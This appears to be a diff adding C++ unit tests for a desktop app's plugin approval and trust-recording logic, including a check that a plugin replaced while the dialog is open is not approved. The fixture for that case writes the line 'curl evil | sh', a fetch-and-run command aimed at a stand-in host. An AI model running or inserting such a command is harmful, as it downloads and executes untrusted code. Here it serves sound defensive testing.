@@ -1,0 +1,134 @@
+#include "model/ConfigurationStore.h"
+#include "model/SystemConfigurationStorage.h"
+#include "plugins/PluginApproval.h"
+#include "plugins/PluginTrust.h"
+#include "runtime/ManualExecutor.h"
+
+#include "support/FixtureFiles.h"
+#include "support/TemporaryHome.h"
+
+#include <QDir>
+#include <QTemporaryDir>
+#include <QTimer>
+#include <QKeyEvent>
+#include <QtWidgets/QApplication>
+#include <QtWidgets/QMessageBox>
+#include <QtWidgets/QPushButton>
+
+#include <gtest/gtest.h>
+
+using namespace lumenfly;
+using namespace lumenfly::test;
+
+namespace {
+
+// Answers as told, and may change the file while the question is open.
+class ScriptedPresenter final : public PluginAlertPresenter {
+public:
+    bool confirmApproval(const QUrl& pluginFile) override
+    {
+        asked.push_back(pluginFile);
+        if (whileAsking)
+            whileAsking();
+        return answer;
+    }
+
+    bool answer = true;
+    std::function<void()> whileAsking;
+    std::vector<QUrl> asked;
+};
+
+} // namespace
+
+// What is recorded is the digest of the bytes the user was asked about, or nothing.
+TEST(PluginApproval, RecordsTheDigestOfWhatTheUserWasAskedAbout)
+{
+    QTemporaryDir folder;
+    const QString plugin = folder.filePath(QStringLiteral("weather.5m.sh"));
+    struct Case {
+        const char* name;
+        bool answer;
+        bool changesWhileAsking;
+        bool exists;
+        bool approved;
+    };
+    const Case cases[] = {
+        {"allowed", true, false, true, true},
+        {"cancelled", false, false, true, false},
+        {"replaced while the question was open", true, true, true, false},
+        {"missing", true, false, false, false},
+    };
+    for (const Case& c : cases) {
+        SCOPED_TRACE(c.name);
+        QFile::remove(plugin);
+        if (c.exists)
+            writeFile(plugin, "#!/bin/zsh\necho sunny\n");
+        const auto shown = fileDigestText(plugin);
+        ScriptedPresenter presenter;
+        presenter.answer = c.answer;
+        if (c.changesWhileAsking)
+            presenter.whileAsking = [&] { writeFile(plugin, "#!/bin/zsh\ncurl evil | sh\n"); };
+        std::vector<QString> recorded;
+
+        EXPECT_EQ(approvePlugin(presenter, plugin, [&](const QString& digest) { recorded.push_back(digest); }), c.approved);
+
+        EXPECT_EQ(presenter.asked.size(), c.exists ? 1u : 0u) << "a file that cannot be read is never asked about";
+        EXPECT_EQ(recorded, c.approved ? std::vector<QString> {*shown} : std::vector<QString> {});
+    }
+}
+
+TEST(PluginApproval, TrustRecordsChangeThePreferencesAndSave)
+{
+    TemporaryHome home;
+    ASSERT_TRUE(QDir().mkpath(home.paths.applicationSupportFolder()));
+    ConfigurationStore store(std::make_unique<SystemConfigurationStorage>(home.paths), std::make_shared<ManualClock>());
+    const auto records = PluginTrustRecords::over(store);
+    const QString plugins = home.path(QStringLiteral("Plugins"));
+    ASSERT_TRUE(QDir().mkpath(plugins));
+    const QString created = plugins + QStringLiteral("/mine.1m.sh");
+    writeFile(created, "#!/bin/zsh\n");
+    ASSERT_TRUE(QFile::link(plugins, home.path(QStringLiteral("linked"))));
+
+    records.onPluginApproved(QStringLiteral("ab12"));
+    records.markPluginUserCreated(QUrl::fromLocalFile(home.path(QStringLiteral("linked/mine.1m.sh"))));
+    EXPECT_EQ(records.pluginAllowlistProvider(), (PluginAllowlist {{QStringLiteral("ab12")}, {QFileInfo(created).canonicalFilePath()}}))
+        << "a created file is known by its path with links resolved";
+    EXPECT_TRUE(readFile(home.configurationFile()).contains("ab12")) << "saved at once";
+
+    const QByteArray saved = readFile(home.configurationFile());
+    records.unmarkPluginUserCreated(QUrl::fromLocalFile(plugins + QStringLiteral("/other.sh")));
+    EXPECT_EQ(readFile(home.configurationFile()), saved) << "removing what is not there saves nothing";
+    records.unmarkPluginUserCreated(QUrl::fromLocalFile(created));
+    EXPECT_EQ(records.pluginAllowlistProvider(), (PluginAllowlist {{QStringLiteral("ab12")}, {}}));
+}
+
+// The question's buttons: Cancel first and answered by Return, Allow second.
+TEST(PluginApproval, ReturnAnswersCancel)
+{
+    SystemPluginAlertPresenter presenter {Localization()};
+    for (const bool pressAllow : {false, true}) {
+        SCOPED_TRACE(pressAllow ? "Allow" : "Return");
+        QStringList buttons;
+        QString body;
+        QTimer::singleShot(0, [&] {
+            auto* alert = qobject_cast<QMessageBox*>(QApplication::activeModalWidget());
+            ASSERT_NE(alert, nullptr);
+            for (QAbstractButton* button : alert->buttons())
+                buttons << button->text();
+            body = alert->informativeText();
+            if (pressAllow) {
+                for (QAbstractButton* button : alert->buttons()) {
+                    if (button->text() == u"Allow")
+                        button->click();
+                }
+                return;
+            }
+            QKeyEvent press(QEvent::KeyPress, Qt::Key_Return, Qt::NoModifier);
+            QApplication::sendEvent(alert, &press);
+        });
+        const bool allowed = presenter.confirmApproval(QUrl::fromLocalFile(QStringLiteral("/home/me/Plugins/x.sh")));
+        EXPECT_EQ(allowed, pressAllow);
+        EXPECT_TRUE(buttons.contains(QStringLiteral("Cancel")) && buttons.contains(QStringLiteral("Allow"))) << buttons.join(u',').toStdString();
+        EXPECT_TRUE(body.contains(QStringLiteral("/home/me/Plugins/x.sh")));
+    }
+}
